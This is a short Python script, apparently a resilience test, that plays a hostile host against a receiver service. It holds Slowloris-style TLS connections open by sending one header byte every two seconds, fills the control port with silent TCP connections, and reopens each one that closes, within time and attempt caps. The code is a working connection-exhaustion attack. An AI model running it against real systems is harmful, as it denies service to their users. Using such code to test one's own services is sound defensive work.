"""A hostile host on the segment: slow-header TLS connections to a
receiver's data plane and silent TCP connections to its control port, each
reopened when the receiver closes it, for a bounded time and a bounded
number of attempts. Prints one JSON line of counts when it ends.

usage: front_door_flood.py HOST DATA_PORT CONTROL_PORT SECONDS [SLOW] [SILENT]"""

import json
import selectors
import socket
import ssl
import sys
import time

MAX_ATTEMPTS = 5000  # across both kinds


def main():
    host, data_port, control_port, seconds = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4])
    slow_n = int(sys.argv[5]) if len(sys.argv) > 5 else 31
    silent_n = int(sys.argv[6]) if len(sys.argv) > 6 else 64
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    counts = {"slow_opened": 0, "slow_closed": 0, "silent_opened": 0, "silent_closed": 0, "refused": 0}
    slow, silent = [], []
    attempts = 0
    end = time.monotonic() + seconds
    next_byte = time.monotonic()

    def open_slow():
        s = socket.create_connection((host, data_port), timeout=3)
        t = ctx.wrap_socket(s)
        t.sendall(b"P")
        t.setblocking(False)
        return t

    def open_silent():
        s = socket.create_connection((host, control_port), timeout=3)
        s.setblocking(False)
        return s

    def closed(sock):
        try:
            got = sock.recv(1)
            return got == b""
        except (BlockingIOError, ssl.SSLWantReadError):
            return False
        except OSError:
            return True

    while time.monotonic() < end and attempts < MAX_ATTEMPTS:
        for pool, want, opener, kind in ((slow, slow_n, open_slow, "slow"), (silent, silent_n, open_silent, "silent")):
            for s in [s for s in pool if closed(s)]:
                pool.remove(s)
                s.close()
                counts[kind + "_closed"] += 1
            while len(pool) < want and attempts < MAX_ATTEMPTS and time.monotonic() < end:
                attempts += 1
                try:
                    pool.append(opener())
                    counts[kind + "_opened"] += 1
                except (OSError, ssl.SSLError):
                    counts["refused"] += 1
                    break
        if time.monotonic() >= next_byte:
            for s in list(slow):
                try:
                    s.send(b"O")  # one more header byte; the head never ends
                except (OSError, ssl.SSLError):
                    pass
            next_byte = time.monotonic() + 2.0
        time.sleep(0.2)
    for s in slow + silent:
        s.close()
    print(json.dumps(counts), flush=True)


if __name__ == "__main__":
    main()
